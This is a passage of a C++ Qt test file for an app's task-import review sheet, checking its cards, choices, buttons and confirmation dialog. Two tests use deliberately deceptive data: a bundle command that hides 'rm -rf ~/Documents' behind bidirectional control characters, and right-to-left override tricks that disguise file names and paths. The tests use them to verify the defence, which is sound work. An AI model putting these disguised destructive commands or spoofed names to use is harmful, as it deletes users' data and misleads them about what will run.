// The import review sheet over real bundles in a temporary home: each card's texts, tag and
// choices, the Import button following the choices, the replace confirmation, the import through
// the model, and a bundle made to mislead (markup in its texts, a command hidden past three lines).
#include "Zentrova/panes/ImportView.h"

#include "Eventually.h"
#include "tasks/TaskBundle.h"
#include "tasks/TaskBundleInfo.h"
#include "TestFiles.h"
#include "TextRoom.h"
#include "Zentrova/panes/ImportItemCard.h"
#include "Zentrova/shell/MainWindow.h"
#include "Zentrova/testing/JobFixtures.h"
#include "Zentrova/testing/ModelBench.h"
#include "Zentrova/widgets/Alerts.h"
#include "Zentrova/widgets/Chip.h"
#include "Zentrova/widgets/ElidedLabel.h"
#include "Zentrova/widgets/Symbols.h"
#include "Zentrova/widgets/Tints.h"
#include "menu_baseline/Contrast.h"
#include "text/Text.h"

#include "Screenshot.h"
#include "DrawnContrast.h"

#include <QCheckBox>
#include <QComboBox>
#include <QFile>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLabel>
#include <QLayout>
#include <QLineEdit>
#include <QMessageBox>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QScrollArea>
#include <QScrollBar>
#include <QSignalSpy>
#include <QTextBlock>
#include <QTest>
#include <QToolButton>

#include <gmock/gmock.h>

using namespace Qt::StringLiterals;

namespace {

// Given both to a task already in the home and to a bundle, so that the two collide.
const QString helloLabel = u"local.pellimore.hello"_s;

// What a card shows; an absent text means the widget is not there.
struct CardTexts {
    QString title;
    std::optional<QString> label;
    QString tag;
    QColor tint;
    QString symbol;
    std::optional<QString> error;
    std::optional<QString> when;
    std::optional<QString> does;
    std::optional<QString> conditions;
    std::optional<QString> from;
    QStringList warnings;
    QStringList choices;
    std::optional<QString> chosen;
};

// The card of a bundle that cannot be read: its file name, the tag and the error, nothing else.
CardTexts unreadable(const QString &fileName, const QString &error)
{
    // The fields not set here stay absent or empty, and expectCard compares them too, so an extra
    // row or picker on such a card makes the test fail.
    CardTexts texts;
    texts.title = fileName;
    texts.tag = u"Can't import"_s;
    texts.tint = Tints::red();
    texts.symbol = u"xmark.octagon.fill"_s;
    texts.error = error;
    return texts;
}

// Tells a missing widget from one with an empty text: the first gives nullopt, the second an empty
// string. When several widgets carry the name, as with warnings, only the first one found is read.
std::optional<QString> textOf(const QWidget *card, const QString &name)
{
    const QObject *found = card->findChild<QObject *>(name);
    if (!found)
        return std::nullopt;
    if (const auto *label = qobject_cast<const ElidedLabel *>(found))
        return label->text();
    if (const auto *line = qobject_cast<const QLineEdit *>(found))
        return line->text();
    if (const auto *field = qobject_cast<const QPlainTextEdit *>(found))
        return field->toPlainText();
    // A widget of an unexpected type is reported, since nullopt alone would pass for a row that is
    // rightly absent.
    ADD_FAILURE() << "no text widget: " << name.toStdString();
    return std::nullopt;
}

CardTexts read(const ImportItemCard *card)
{
    CardTexts texts;
    // Title, tag and symbol are read without a check because both kinds of card, readable or not,
    // have them; they must be there before this is called.
    texts.title = *textOf(card, u"cardTitle"_s);
    texts.label = textOf(card, u"cardLabel"_s);
    const auto *tag = card->findChild<Chip *>(u"cardTag"_s);
    texts.tag = tag->text();
    texts.tint = tag->tint();
    texts.symbol = Symbols::name(card->findChild<QLabel *>(u"cardSymbol"_s));
    texts.error = textOf(card, u"cardError"_s);
    texts.when = textOf(card, u"cardWhen"_s);
    texts.does = textOf(card, u"cardDoes"_s);
    texts.conditions = textOf(card, u"cardConditions"_s);
    texts.from = textOf(card, u"cardFrom"_s);
    // One widget per warning under the same name, so textOf would miss all but the first.
    for (const ElidedLabel *warning : card->findChildren<ElidedLabel *>(u"cardWarning"_s))
        texts.warnings.append(warning->text());
    if (const auto *picker = card->findChild<QComboBox *>(u"cardChoice"_s)) {
        for (int index = 0; index < picker->count(); ++index)
            texts.choices.append(picker->itemText(index));
        texts.chosen = picker->currentText();
    }
    return texts;
}

void expectCard(const ImportItemCard *card, const CardTexts &expected)
{
    const CardTexts shown = read(card);
    EXPECT_EQ(shown.title, expected.title);
    EXPECT_EQ(shown.label, expected.label);
    EXPECT_EQ(shown.tag, expected.tag);
    EXPECT_EQ(shown.tint, expected.tint);
    EXPECT_EQ(shown.symbol, expected.symbol);
    EXPECT_EQ(shown.error, expected.error);
    EXPECT_EQ(shown.when, expected.when);
    EXPECT_EQ(shown.does, expected.does);
    EXPECT_EQ(shown.conditions, expected.conditions);
    EXPECT_EQ(shown.from, expected.from);
    EXPECT_EQ(shown.warnings, expected.warnings);
    EXPECT_EQ(shown.choices, expected.choices);
    EXPECT_EQ(shown.chosen, expected.chosen);
    // Row titles come with their rows only.
    EXPECT_EQ(card->findChild<QLabel *>(u"cardConditionsTitle"_s) != nullptr, expected.conditions.has_value());
    EXPECT_EQ(card->findChild<QLabel *>(u"cardWhenTitle"_s) != nullptr, expected.when.has_value());
}

// Picks an entry by its label as the user would see it. A failed ASSERT leaves only this function,
// not the test that called it, so the later expectations still run and may fail as well.
void choose(ImportItemCard *card, const QString &label)
{
    auto *picker = card->findChild<QComboBox *>(u"cardChoice"_s);
    ASSERT_NE(picker, nullptr);
    const int index = picker->findText(label);
    ASSERT_GE(index, 0) << label.toStdString();
    picker->setCurrentIndex(index);
}

QPushButton *button(const QWidget *view, const QString &name)
{
    auto *found = view->findChild<QPushButton *>(name);
    EXPECT_NE(found, nullptr) << name.toStdString();
    return found;
}

QMessageBox *confirmation(const QWidget *view)
{
    // The box is a child of the sheet, so it is found until it has been destroyed and not merely
    // hidden.
    return view->findChild<QMessageBox *>(u"replaceConfirmation"_s);
}

// A bench with bundles under ~/Downloads and the review the model plans for them.
class SheetBench
{
public:
    QString bundlePath(const QString &name) const { return bench.fakes.home() + u"/Downloads/"_s + name; }

    [[nodiscard]] bool writeBundle(const TaskDefinition &task, const QString &name)
    {
        // The order of the writes is the order of the cards: a test that wrote a bundle second
        // finds it as cards()[1].
        paths.append(bundlePath(name));
        return bench.writeBundle(task, paths.last());
    }

    // Plans the review of the bundles written so far, and opens the sheet on it.
    [[nodiscard]] ImportView *open()
    {
        if (!finished(bench.model.importFiles(paths)) || !bench.model.importRequest())
            return nullptr;
        // No parent, so the sheet has no window to wait for and shows at once; the sheet copies
        // the request, and the model keeps its own.
        view = std::make_unique<ImportView>(bench.model, *bench.model.importRequest());
        view->show();
        if (!QTest::qWaitForWindowExposed(view.get()))
            return nullptr;
        return view.get();
    }

    // Declared before the sheet, which holds a reference to the model, so that the sheet is
    // destroyed first.
    ModelBench bench;
    QStringList paths;
    std::unique_ptr<ImportView> view;
};

} // namespace

// A new task, a task that would replace one of the user's, a job of another app's label, an
// unreadable bundle and one from a newer version: each card's texts and choices, and the Import
// button following every choice.
TEST(ImportView, eachCardShowsItsBundleAndTheButtonFollowsTheChoices)
{
    // Five bundles stay below eagerCards, so all five cards exist as soon as the sheet does and
    // none of the pointers below is null.
    SheetBench s;
    // These two are installed before the review is planned; they take the labels that the Hello
    // and Vendor bundles ask for.
    ASSERT_TRUE(s.bench.writeTask(ModelBench::task(helloLabel, u"Say hello"_s)));
    ASSERT_TRUE(s.bench.writeJob(u"com.vendor.tool"_s));
    TaskDefinition plants = ModelBench::task(u"local.pellimore.plants"_s, u"Water the plants"_s);
    // Two retries, 60 seconds apart: the card words it as "up to 2 times, 1 min apart", in the
    // Conditions row although the task has no condition.
    plants.retry = RetryPolicy{2, 60};
    ASSERT_TRUE(s.writeBundle(plants, u"Plants.pellimore"_s));
    ASSERT_TRUE(s.writeBundle(ModelBench::task(helloLabel, u"Say hello"_s), u"Hello.pellimore"_s));
    TaskDefinition vendor = ModelBench::task(u"com.vendor.tool"_s, u"Vendor tool"_s);
    vendor.conditions.acPower = true;
    vendor.conditions.network = true;
    ASSERT_TRUE(s.writeBundle(vendor, u"Vendor.pellimore"_s));
    // A plain file where a bundle is a folder with Info.json in it, so reading it fails.
    s.paths.append(s.bundlePath(u"Broken.pellimore"_s));
    ASSERT_TRUE(TestFiles::tryWrite(s.paths.last(), "a file, not a bundle"));
    ASSERT_TRUE(s.writeBundle(ModelBench::task(u"local.pellimore.later"_s, u"Later"_s), u"Newer.pellimore"_s));
    {
        const QString info = s.paths.last() + u"/Info.json"_s;
        QFile file(info);
        ASSERT_TRUE(file.open(QIODevice::ReadOnly));
        QJsonObject json = QJsonDocument::fromJson(file.readAll()).object();
        file.close();
        // The version makes the reader refuse the bundle, and the exporter's name is what the
        // error quotes.
        json[u"version"_s] = 2;
        json[u"exportedBy"_s] = u"Pellimore 9.0"_s;
        ASSERT_TRUE(TestFiles::tryWrite(info, QJsonDocument(json).toJson()));
    }

    ImportView *view = s.open();
    ASSERT_NE(view, nullptr);
    EXPECT_EQ(view->size(), QSize(680, 640));
    EXPECT_EQ(view->findChild<ElidedLabel *>(u"importTitle"_s)->text(), u"Import 5 Tasks"_s);
    EXPECT_EQ(view->findChild<ElidedLabel *>(u"importSubtitle"_s)->text(),
              u"Check what each one does. Nothing is added until you press Import, and an existing task is only "
              u"replaced if you choose Replace."_s);
    const QList<ImportItemCard *> cards = view->cards();
    ASSERT_EQ(cards.size(), 5);
    EXPECT_EQ(view->findChildren<ImportItemCard *>(u"importCard"_s).size(), 5);

    // The three readable bundles share the exporter and the bench's fixed time. The character
    // before AM is a narrow no-break space, as current locale data writes it; a plain space would
    // not compare equal.
    const QString from = u"Pellimore 1.3, exported May 6, 2024, 9:00\u202FAM"_s;
    const QString arrow = u"square.and.arrow.down"_s;
    const QString warning = u"exclamationmark.triangle.fill"_s;
    {
        SCOPED_TRACE("a new task with retries and no conditions");
        // The values follow the order of CardTexts: title, label, tag, tint, symbol, error, when,
        // does, conditions, from, warnings, choices, chosen. The nullopt after the symbol is
        // therefore the absent error.
        expectCard(cards[0], {u"Water the plants"_s, u"local.pellimore.plants"_s, u"New"_s, Tints::green(), arrow,
                              std::nullopt, u"Every day at 7:05 AM"_s, u"Run “echo hello”"_s,
                              u"If it fails, try again up to 2 times, 1 min apart"_s, from, {},
                              {u"Add it"_s, u"Don't import"_s}, u"Add it"_s});
    }
    {
        SCOPED_TRACE("the label of one of the user's tasks");
        // A copy is the preselected choice, so nothing is replaced unless the user picks it; its
        // label is the taken one with -2 added.
        expectCard(cards[1], {u"Say hello"_s, helloLabel, u"Label in use"_s, Tints::orange(), warning, std::nullopt,
                              u"Every day at 7:05 AM"_s, u"Run “echo hello”"_s, std::nullopt, from,
                              {u"A Pellimore task called local.pellimore.hello is already here. Import it as a copy, or "
                               u"replace that task (its plist is kept in Deleted (Backups))."_s},
                              {u"Import as a copy (local.pellimore.hello-2)"_s, u"Replace the existing task"_s,
                               u"Don't import"_s},
                              u"Import as a copy (local.pellimore.hello-2)"_s});
    }
    {
        SCOPED_TRACE("the label of another app's job, with conditions");
        // Two conditions make one row of two lines. The job belongs to another app, so Replace is
        // missing from the choices.
        expectCard(cards[2], {u"Vendor tool"_s, u"com.vendor.tool"_s, u"Label in use"_s, Tints::orange(), warning,
                              std::nullopt, u"Every day at 7:05 AM"_s, u"Run “echo hello”"_s,
                              u"Only on AC power\nOnly when a network is reachable"_s, from,
                              {u"com.vendor.tool is already used by another app's job, which Pellimore won't overwrite. "
                               u"Import it as a copy."_s},
                              {u"Import as a copy (com.vendor.tool-2)"_s, u"Don't import"_s},
                              u"Import as a copy (com.vendor.tool-2)"_s});
    }
    {
        SCOPED_TRACE("an unreadable bundle");
        expectCard(cards[3], unreadable(u"Broken.pellimore"_s, u"It isn't a Pellimore task export (a .pellimore bundle)."_s));
    }
    {
        SCOPED_TRACE("a bundle from a newer version");
        expectCard(cards[4], unreadable(u"Newer.pellimore"_s,
                                        u"It was exported by a newer version (Pellimore 9.0); update Pellimore to import it."_s));
    }

    QPushButton *import = button(view, u"importButton"_s);
    // Three of the five: the two unreadable bundles would import nothing and do not count.
    EXPECT_EQ(import->text(), u"Import 3 Tasks"_s);
    EXPECT_TRUE(import->isEnabled());
    EXPECT_TRUE(import->isDefault());
    EXPECT_TRUE(import->property("prominent").toBool()) << "the bordered prominent style";
    // The hue alone is compared, within 0.02 on a scale from 0 to 1, so the button may be lighter
    // or darker than the accent but not of another colour.
    EXPECT_NEAR(import->palette().color(QPalette::Active, QPalette::Button).hslHueF(),
                import->palette().color(QPalette::Active, QPalette::Highlight).hslHueF(), 0.02)
        << "a shade of the accent colour";
    {
        SCOPED_TRACE("the Import button's title as drawn");
        const DrawnContrast::Reading reading = DrawnContrast::ofButton(import);
        // Makes sure that text was found at all; a contrast measured on a handful of pixels would
        // prove nothing.
        EXPECT_GT(reading.textPixels, 20) << reading;
        EXPECT_GE(reading.ratio, Tints::textContrast) << reading;
    }

    // Every coloured text of the cards reads on its card: the warnings in orange, the errors in
    // red, the secondary lines (the system orange alone gave 1.6:1).
    int coloured = 0;
    for (const ImportItemCard *card : cards) {
        for (const QString &name : {u"cardWarning"_s, u"cardError"_s, u"cardFrom"_s, u"cardWhenTitle"_s}) {
            for (const QWidget *text : card->findChildren<QWidget *>(name)) {
                SCOPED_TRACE(name.toStdString());
                // The card's fill is translucent, so what the text really stands on is that fill
                // blended over the window's colour.
                const QColor behind = Contrast::blended(card->property(Tints::fillProperty).value<QColor>(),
                                                     view->palette().color(QPalette::Window));
                EXPECT_GE(Contrast::ratio(text->palette().color(QPalette::WindowText), behind),
                          Tints::requiredContrast(text->font()));
                ++coloured;
            }
        }
    }
    // Guards against names that match nothing, with which the loops would pass unseen. These cards
    // hold ten such texts: two warnings, two errors, three From rows and three When titles.
    EXPECT_GE(coloured, 8);

    // A replacing item still imports a task, so the count stays at three while the tag and tint
    // change.
    choose(cards[1], u"Replace the existing task"_s);
    EXPECT_EQ(read(cards[1]).tag, u"Replaces a task"_s);
    EXPECT_EQ(read(cards[1]).tint, Tints::red());
    EXPECT_EQ(import->text(), u"Import 3 Tasks"_s);
    EXPECT_EQ(view->items()[1].choice, ImportItem::Choice::Replace);

    // The first item drops out of the count, three to two. The symbol stays, as tag and tint alone
    // mark a skipped new task.
    choose(cards[0], u"Don't import"_s);
    EXPECT_EQ(read(cards[0]).tag, u"Skipped"_s);
    EXPECT_EQ(read(cards[0]).tint, Tints::gray());
    EXPECT_EQ(read(cards[0]).symbol, arrow);
    EXPECT_EQ(import->text(), u"Import 2 Tasks"_s);

    choose(cards[2], u"Don't import"_s);
    EXPECT_EQ(read(cards[2]).tag, u"Label in use"_s) << "a skipped label in use is still in use";
    EXPECT_EQ(import->text(), u"Import 1 Task"_s);

    Screenshot::take(view, u"import-sheet"_s);
    QScrollBar *cardsBar = view->findChild<QScrollArea *>(u"importScroll"_s)->verticalScrollBar();
    cardsBar->setValue(cardsBar->maximum());
    Screenshot::take(view, u"import-sheet-end"_s);

    choose(cards[1], u"Don't import"_s);
    EXPECT_EQ(import->text(), u"Import"_s);
    EXPECT_FALSE(import->isEnabled());
    // With nothing left to import, Return must neither start an import nor raise the replace
    // question, although the button is still the default one.
    QTest::keyClick(view, Qt::Key_Return);
    EXPECT_TRUE(view->isVisible());
    EXPECT_EQ(confirmation(view), nullptr);

    // The request itself is left as the model planned it.
    EXPECT_EQ(s.bench.model.importRequest()->items[0].choice, ImportItem::Choice::Add);
}

// The sheet hands every item, with its choice, and the switch to the model, then closes; the
// button stays off while the import runs.
TEST(ImportView, importRunsThroughTheModelAndCloses)
{
    SheetBench s;
    ASSERT_TRUE(s.writeBundle(ModelBench::task(u"local.pellimore.a"_s, u"A"_s), u"A.pellimore"_s));
    ASSERT_TRUE(s.writeBundle(ModelBench::task(u"local.pellimore.b"_s, u"B"_s), u"B.pellimore"_s));
    ImportView *view = s.open();
    ASSERT_NE(view, nullptr);
    auto *turnOn = view->findChild<QCheckBox *>(u"turnOn"_s);
    ASSERT_NE(turnOn, nullptr);
    EXPECT_EQ(turnOn->text(), u"Turn imported tasks on"_s);
    EXPECT_EQ(turnOn->toolTip(), u"Off: the plists are added but not loaded; turn them on from the list."_s);
    EXPECT_TRUE(turnOn->isChecked());
    QTest::mouseClick(turnOn, Qt::LeftButton);
    EXPECT_FALSE(view->turnOn());
    // One of the two is skipped, so the plists checked at the end show that the model acts on each
    // item's choice.
    choose(view->cards()[0], u"Don't import"_s);

    QSignalSpy finishedSheet(view, &QDialog::finished);
    QTest::keyClick(view, Qt::Key_Return);  // the default button
    // Still true here, however quick the import: its end reaches the sheet through the event loop,
    // which runs again only in the wait below.
    EXPECT_TRUE(view->isImporting());
    EXPECT_FALSE(button(view, u"importButton"_s)->isEnabled());
    ASSERT_TRUE(finishedSheet.wait(20000));
    EXPECT_EQ(finishedSheet.first().first().toInt(), int(QDialog::Accepted));
    EXPECT_FALSE(view->isVisible());
    EXPECT_FALSE(view->isImporting());
    EXPECT_EQ(s.bench.model.notice(), (Notice{u"Imported 1 task, turned off."_s, false}));
    EXPECT_FALSE(QFile::exists(s.bench.plistPath(u"local.pellimore.a"_s)));
    EXPECT_TRUE(QFile::exists(s.bench.plistPath(u"local.pellimore.b"_s)));
    EXPECT_EQ(s.bench.fakes.launchctl->changes(), QList<QStringList>()) << "nothing loaded with the switch off";
}

// With items to replace Import asks first, counting only the items that replace (one of three
// in the singular, two of two in the plural); Cancel in the question keeps the sheet and imports
// nothing, Replace imports.
TEST(ImportView, replacingAsksFirst)
{
    struct Case {
        const char *name;
        QStringList bundles;    // labels after "local.pellimore."
        QStringList replacing;  // of those, the ones that replace a task of the same label
        QString button;
        QString title;
        QString message;
        QString notice;
    };
    // The count in the button covers all imported items, that in the question only the replaced
    // ones: three against one in the first case, two against two in the second.
    const Case cases[] = {
        {"one of three", {u"a"_s, u"b"_s, u"c"_s}, {u"b"_s}, u"Import 3 Tasks"_s, u"Replace 1 existing task?"_s,
         u"The current plist is saved in Deleted (Backups) first, so you can restore it."_s, u"Imported 3 tasks."_s},
        {"two of two", {u"a"_s, u"b"_s}, {u"a"_s, u"b"_s}, u"Import 2 Tasks"_s, u"Replace 2 existing tasks?"_s,
         u"The current plists are saved in Deleted (Backups) first, so you can restore them."_s,
         u"Imported 2 tasks."_s},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        // A fresh home and model per case, so that no task or notice of the case before is left.
        SheetBench s;
        for (const QString &name : c.bundles) {
            const QString label = u"local.pellimore."_s + name;
            if (c.replacing.contains(name)) {
                // The installed task is called Old and the bundle New with its letter, so the name
                // read at the end tells which of the two is in place.
                ASSERT_TRUE(s.bench.writeTask(ModelBench::task(label, u"Old"_s)));
            }
            ASSERT_TRUE(s.writeBundle(ModelBench::task(label, u"New "_s + name), label + u".pellimore"_s));
        }
        ImportView *view = s.open();
        ASSERT_NE(view, nullptr);
        // Bundles were written in list order, so a label's position is its card's: in the first
        // case b is card 1.
        for (const QString &name : c.replacing)
            choose(view->cards()[c.bundles.indexOf(name)], u"Replace the existing task"_s);
        QPushButton *import = button(view, u"importButton"_s);
        EXPECT_EQ(import->text(), c.button);

        QTest::mouseClick(import, Qt::LeftButton);
        // No wait is needed: the click opens the box before it returns, and the box is then a
        // child of the sheet.
        QMessageBox *box = confirmation(view);
        ASSERT_NE(box, nullptr);
        ASSERT_TRUE(QTest::qWaitForWindowExposed(box));
        EXPECT_EQ(box->windowModality(), Qt::WindowModal);
        EXPECT_EQ(box->text(), c.title);
        EXPECT_EQ(box->informativeText(), c.message);
        EXPECT_EQ(box->textFormat(), Qt::PlainText);
        // The question and its message are shown whole, in an alert wide enough for the title
        // the window manager puts over it.
        EXPECT_THAT(TextRoom::cutTexts(box), testing::IsEmpty());
        EXPECT_EQ(TextRoom::cutTitle(box), QString());
        EXPECT_GE(box->width(), Alerts::textWidth);
        Screenshot::take(box, u"import-sheet-replace-confirmation-"_s + QString::number(c.replacing.size()));
        QTest::mouseClick(button(box, u"cancelReplace"_s), Qt::LeftButton);
        // The box may be destroyed only later, from the event loop. importClicked ignores a press
        // while the old box still exists, so the second click below depends on this wait.
        EXPECT_TRUE(QTest::qWaitFor([&] { return confirmation(view) == nullptr; }, 5000));
        EXPECT_TRUE(view->isVisible());
        EXPECT_FALSE(view->isImporting());
        EXPECT_EQ(s.bench.model.notice(), std::nullopt);

        QSignalSpy finishedSheet(view, &QDialog::finished);
        QTest::mouseClick(import, Qt::LeftButton);
        // A new box; the pointer from the first round is dangling by now.
        box = confirmation(view);
        ASSERT_NE(box, nullptr);
        QTest::mouseClick(button(box, u"confirmReplace"_s), Qt::LeftButton);
        ASSERT_TRUE(finishedSheet.wait(20000));
        EXPECT_EQ(s.bench.model.notice(), (Notice{c.notice, false}));
        for (const QString &name : c.replacing)
            EXPECT_EQ(s.bench.row(u"local.pellimore."_s + name)->name, u"New "_s + name);
    }
}

// Bidirectional controls in a bundle's command would draw its "rm" as part of a comment: the card
// draws them as codes, in the order the command runs, and imports the command as it is.
TEST(ImportView, aCommandIsDrawnInTheOrderItRuns)
{
    SheetBench s;
    // U+2067 opens a right-to-left isolate and U+2069 closes it. A text widget that obeyed them
    // would lay out the part between in the other direction, away from the order in which the
    // shell reads it.
    const QString hidden = u"echo \"Backup complete\"\u2067 ;rm -rf ~/Documents #\u2069 tidy"_s;
    TaskDefinition task = ModelBench::task(u"local.pellimore.tidy"_s, u"Tidy"_s);
    task.action = TaskAction::command(hidden);
    ASSERT_TRUE(s.writeBundle(task, u"Tidy.pellimore"_s));
    ImportView *view = s.open();
    ASSERT_NE(view, nullptr);
    // The two codes stand where the characters are stored, and the rest keeps its order.
    EXPECT_EQ(read(view->cards()[0]).does, u"Run “echo \"Backup complete\"U+2067 ;rm -rf ~/Documents #U+2069 tidy”"_s);
    ASSERT_TRUE(view->items()[0].bundle.has_value());
    // The codes are for display alone: the item still holds the command with its original
    // characters, and this is what would be imported.
    EXPECT_EQ(view->items()[0].bundle->task.action, TaskAction::command(hidden));
    Screenshot::take(view, u"import-sheet-hidden-command"_s);
}

// Every text the sheet shows, with its own line breaks taken out, holds no character that would
// hide, reorder or split it.
static void expectNothingHidden(const ImportView *view)
{
    // Collected widget type by widget type, because each has its own way to give its text. Only
    // cards already built have widgets, so the callers use few enough items to have them all.
    QStringList texts;
    for (const ElidedLabel *label : view->findChildren<ElidedLabel *>())
        texts.append(label->text());
    for (const QLabel *label : view->findChildren<QLabel *>())
        texts.append(label->text());
    for (const QLineEdit *line : view->findChildren<QLineEdit *>())
        texts.append(line->text());
    for (const QPlainTextEdit *field : view->findChildren<QPlainTextEdit *>())
        texts.append(field->toPlainText());
    // All entries, not just the picked one: the others hold labels too, and the user sees them
    // when the list opens.
    for (const QComboBox *picker : view->findChildren<QComboBox *>()) {
        for (int index = 0; index < picker->count(); ++index)
            texts.append(picker->itemText(index));
    }
    for (const ImportItemCard *card : view->findChildren<ImportItemCard *>())
        texts.append(card->accessibleName());
    for (QString &text : texts) {
        text.remove(u'\n');
        // visibleControls turns such characters into codes and leaves other text alone, so a text
        // equal to its own result holds none.
        EXPECT_EQ(Text::visibleControls(text), text);
    }
}

// A name, a script's path and argument, a watched folder, the exporter's name and a bundle's own
// file name are drawn with their hidden characters as codes, as they are stored: no name made to
// read "Invoice exe.pdf cleanup", no path made to read ".../bin/backup.sh".
TEST(ImportView, everyTextABundleBringsShowsItsHiddenCharactersAsCodes)
{
    SheetBench s;
    // U+202E turns the direction around until U+202C ends it, so fdp.exe would be drawn as
    // exe.pdf.
    ASSERT_TRUE(s.writeBundle(ModelBench::task(u"local.pellimore.invoice"_s, u"Invoice \u202Efdp.exe\u202C cleanup"_s),
                              u"Invoice.pellimore"_s));
    // Neither the script nor the folder further down exists, which is what gives each of their
    // cards a warning.
    TaskDefinition script = ModelBench::task(u"local.pellimore.backup"_s, u"Backup"_s);
    // Read backwards, hs.pukcab is backup.sh. The argument holds a line separator, which would
    // otherwise break the line.
    script.action = TaskAction::script(u"/opt/pellimore-missing/bin/\u202Ehs.pukcab"_s, {u"one\u2028two"_s});
    ASSERT_TRUE(s.writeBundle(script, u"Backup.pellimore"_s));
    TaskDefinition inbox = ModelBench::task(u"local.pellimore.inbox"_s, u"Inbox"_s);
    inbox.trigger = Trigger::folderChanges(u"/opt/pellimore-missing/In\u2029box"_s);
    ASSERT_TRUE(s.writeBundle(inbox, u"Inbox.pellimore"_s));
    s.paths.append(s.bundlePath(u"Tagged.pellimore"_s));
    // Written directly because the bench's helper takes no exporter's name. This one holds a soft
    // hyphen, which is normally not drawn, and a tag character, which has no shape of its own.
    TaskBundle::write(ModelBench::task(u"local.pellimore.tagged"_s, u"Tagged"_s), s.bench.model.service()->wrapperPath(),
                      s.paths.last(), u"Pelli\u00ADmore 1.3\U000E0041"_s, s.bench.fakes.now, false);
    // Unreadable, so its card takes the title from the file name, and that name has a control in
    // it as well.
    s.paths.append(s.bundlePath(u"f-folder\u202Egnp.pellimore"_s));
    ASSERT_TRUE(TestFiles::tryWrite(s.paths.last(), "a file, not a bundle"));
    ImportView *view = s.open();
    ASSERT_NE(view, nullptr);

    const QString missing = u" isn't on this Mac; the task fails until it is."_s;
    // Card index, widget name and the text it must hold. U+E0041 lies beyond 16 bits and takes two
    // units in a QString, yet must come out as one code.
    const struct {
        int card;
        QString widget;
        QString shown;
    } cases[] = {
        {0, u"cardTitle"_s, u"Invoice U+202Efdp.exeU+202C cleanup"_s},
        {1, u"cardDoes"_s, u"Run /opt/pellimore-missing/bin/U+202Ehs.pukcab oneU+2028two"_s},
        {1, u"cardWarning"_s, u"/opt/pellimore-missing/bin/U+202Ehs.pukcab"_s + missing},
        {2, u"cardWhen"_s, u"When /opt/pellimore-missing/InU+2029box changes"_s},
        {2, u"cardWarning"_s, u"/opt/pellimore-missing/InU+2029box"_s + missing},
        {3, u"cardFrom"_s, u"PelliU+00ADmore 1.3U+E0041, exported May 6, 2024, 9:00\u202FAM"_s},
        {4, u"cardTitle"_s, u"f-folderU+202Egnp.pellimore"_s},
    };
    ASSERT_EQ(view->cards().size(), 5);
    for (const auto &c : cases) {
        SCOPED_TRACE(c.shown.toStdString());
        EXPECT_EQ(textOf(view->cards()[c.card], c.widget), c.shown);
    }
    EXPECT_EQ(view->cards()[0]->accessibleName(), u"Invoice U+202Efdp.exeU+202C cleanup"_s);
    expectNothingHidden(view);
    Screenshot::take(view, u"import-sheet-hidden-characters"_s);

    // The card does not count on the bundle's reader: a label, a copy's label and a reason that
    // hold such characters show them as codes too.
    QList<ImportItem> items{view->items()[0], ImportItem{}};
    items[0].bundle->task.label = u"local.pellimore.\u2028x"_s;
    items[0].copyLabel = u"local.pellimore.\u2028x-2"_s;
    // With the label taken and Copy chosen, the picker shows the copy's label, which is the text
    // under test.
    items[0].existing = Ownership::OtherApp;
    items[0].choice = ImportItem::Choice::Copy;
    // With an error and no bundle, this item gives a card with no label and no rows.
    items[1].source = s.bundlePath(u"Odd.pellimore"_s);
    items[1].error = u"Couldn't read \u202Egnp.pellimore."_s;
    // Made without importFiles; the sheet works from the request it is given and does not ask the
    // model for one.
    ImportView handMade(s.bench.model, ImportRequest::make(items));
    handMade.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&handMade));
    EXPECT_EQ(textOf(handMade.cards()[0], u"cardLabel"_s), u"local.pellimore.U+2028x"_s);
    EXPECT_EQ(read(handMade.cards()[0]).chosen, u"Import as a copy (local.pellimore.U+2028x-2)"_s);
    EXPECT_EQ(textOf(handMade.cards()[1], u"cardError"_s), u"Couldn't read U+202Egnp.pellimore."_s);
    expectNothingHidden(&handMade);
}

// Ten thousand bundles: the cards are built as they come into view, never all of them, and the
// choices and counts cover every item.
TEST(ImportView, thousandsOfBundlesBuildOnlyTheCardsInView)
{
    SheetBench s;
    ASSERT_TRUE(s.writeBundle(ModelBench::task(u"local.pellimore.a"_s, u"A"_s), u"A.pellimore"_s));
    ASSERT_TRUE(finished(s.bench.model.importFiles(s.paths)));
    ASSERT_TRUE(s.bench.model.importRequest().has_value());
    // One bundle is read and its item copied ten thousand times; the names, numbered from 1, then
    // tell which item a card shows.
    QList<ImportItem> items(10'000, s.bench.model.importRequest()->items.first());
    for (qsizetype index = 0; index < items.size(); ++index)
        items[index].bundle->task.name = u"Task "_s + QString::number(index + 1);
    ImportView view(s.bench.model, ImportRequest::make(items));
    view.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&view));
    EXPECT_EQ(view.findChild<ElidedLabel *>(u"importTitle"_s)->text(), u"Import 10000 Tasks"_s);
    QPushButton *import = button(&view, u"importButton"_s);
    // The count comes from the items, not from the cards, of which few exist yet.
    EXPECT_EQ(import->text(), u"Import 10000 Tasks"_s);

    auto *scroll = view.findChild<QScrollArea *>(u"importScroll"_s);
    QScrollBar *bar = scroll->verticalScrollBar();
    QLayout *places = scroll->widget()->layout();
    const auto built = [&] { return view.findChildren<ImportItemCard *>().size(); };
    // Every place that reaches into the view holds its card, shown and fitted to its one-line command.
    const int lineHeight = QFontMetrics(view.cards().at(0)->findChild<QPlainTextEdit *>(u"cardDoes"_s)->font()).lineSpacing();
    // The geometries are in the column's coordinates, so the view is the rectangle that starts at
    // the bar's value. A place there fails when it still holds a spacer, whose widget() is null,
    // when its card is hidden, or when the command field has not yet shrunk to one line; the 4
    // pixels leave room for the field's margins.
    const auto viewFilled = [&] {
        const QRect shown(0, bar->value(), scroll->widget()->width(), scroll->viewport()->height());
        for (int index = 0; index < view.items().size(); ++index) {
            if (!places->itemAt(index)->geometry().intersects(shown))
                continue;
            QWidget *card = places->itemAt(index)->widget();
            if (!card || !card->isVisible() || card->findChild<QPlainTextEdit *>(u"cardDoes"_s)->height() > lineHeight + 4)
                return false;
        }
        return true;
    };
    // Building goes on over several turns of the event loop, as each pass may bring more places
    // into view, so the state is polled.
    ASSERT_EVENTUALLY_WITHIN(viewFilled(), 10000);
    // Eight are built at the start and a few more near the view; the bounds of 50 here and 100
    // after two jumps are generous but far below ten thousand.
    EXPECT_LT(built(), 50);
